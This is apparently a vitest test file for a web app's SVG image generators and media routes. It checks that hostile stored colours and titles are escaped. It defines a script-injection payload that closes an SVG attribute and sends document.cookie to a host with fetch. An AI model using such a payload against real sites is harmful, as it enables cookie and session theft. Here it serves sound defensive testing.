import path from 'node:path';
import Database from 'better-sqlite3';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { avatarImage, categoryImage, courseImage, posterImage, slideImage } from '../../../server/src/media/svg_images';
import { startHarness, type Harness } from '../server_harness';

const HOSTILE = '#D9731F"/><script>fetch("http://127.0.0.1:9/?"+document.cookie)</script><rect fill="#000';

/** The markup's elements and attribute names, in order: what a colour or title must never change. */
const skeleton = (svg: string): string[] =>
  [...svg.matchAll(/<(\/?[a-zA-Z]+)((?:\s+[a-z-]+="[^"]*")*)\s*\/?>/g)].map((m) =>
    `${m[1]}(${[...(m[2] ?? '').matchAll(/([a-z-]+)="/g)].map((a) => a[1]).join(',')})`);

/** Every fill and stop colour the picture uses. */
const colours = (svg: string): string[] =>
  [...svg.matchAll(/(?:fill|stop-color)="([^"]*)"/g)].map((m) => m[1] as string).filter((c) => !c.startsWith('url(') && c !== 'none');

const DRAWERS: Array<[string, (colour: string) => string]> = [
  ['course (full)', (c) => courseImage('Brand Basics', c, 'Design', false)],
  ['course (small)', (c) => courseImage('Brand Basics', c, 'Design', true)],
  ['avatar', (c) => avatarImage('Ann Lee', c)],
  ['category', (c) => categoryImage('Design', c)],
  ['slide', (c) => slideImage('Spring sale', c)],
];

describe('pictures drawn from a stored colour', () => {
  it.each(DRAWERS)('%s: a colour that tries to close the attribute draws the plain picture, with no script', (_name, draw) => {
    const hostile = draw(HOSTILE);
    expect(hostile).not.toMatch(/<script|<\/svg>.+/i);
    expect(skeleton(hostile)).toEqual(skeleton(draw('#D9731F')));
    expect(colours(hostile).every((c) => /^#[0-9a-f]{6}$/i.test(c)), colours(hostile).join(' ')).toBe(true);
  });

  it.each([
    ['#D9731F', '#D9731F'],
    ['#abc', '#aabbcc'],
    ['red', undefined],
    ['#12345', undefined],
    ['#D9731F ', undefined],
    ['url(#g)', undefined],
    ['', undefined],
  ])('the colour %j is drawn as %s (or the house colour)', (stored, drawn) => {
    const fill = colours(categoryImage('Design', stored))[0];
    expect(fill).toBe(drawn ?? '#134696');
  });

  it('titles and names are text, never markup, in every drawer', () => {
    const title = 'A "quoted" <b>bold</b> & \'odd\' title';
    for (const svg of [courseImage(title, '#123456', title, false), avatarImage(title, '#123456'), categoryImage(title, '#123456'),
      slideImage(title, '#123456'), posterImage(title)]) {
      expect(svg).not.toContain('<b>');
      expect(skeleton(svg).some((s) => s.startsWith('b('))).toBe(false);
    }
  });
});

describe('the picture routes', () => {
  let h: Harness;
  beforeAll(async () => {
    h = await startHarness();
  });
  afterAll(() => h.close());

  it.each([
    ['slide', 'UPDATE sliders SET color = ? WHERE id = (SELECT MIN(id) FROM sliders)', 'SELECT MIN(id) AS id FROM sliders', (id: number) => `/media/slides/${id}.svg`],
    ['category', 'UPDATE categories SET color = ? WHERE id = (SELECT MIN(id) FROM categories)', 'SELECT MIN(id) AS id FROM categories', (id: number) => `/media/categories/${id}/image`],
    ['avatar', 'UPDATE users SET avatar_color = ? WHERE id = (SELECT MIN(id) FROM users)', 'SELECT MIN(id) AS id FROM users', (id: number) => `/media/avatars/${id}.svg`],
    ['course', 'UPDATE courses SET color = ? WHERE id = (SELECT MIN(id) FROM courses)', 'SELECT MIN(id) AS id FROM courses', (id: number) => `/media/courses/${id}/full.svg`],
  ])('a %s picture with a hostile stored colour carries no script', async (_name, update, pick, route) => {
    const db = new Database(path.join(h.dataDir, 'corvanta.sqlite'));
    db.prepare(update).run(HOSTILE);
    const id = (db.prepare(pick).get() as { id: number }).id;
    db.close();
    const res = await h.call('GET', `site:${route(id)}`);
    expect(res.status).toBe(200);
    expect(res.headers.get('content-type')).toContain('image/svg+xml');
    expect(res.text).not.toMatch(/<script/i);
    expect(colours(res.text).every((c) => /^#[0-9a-f]{6}$/i.test(c))).toBe(true);
  });
});
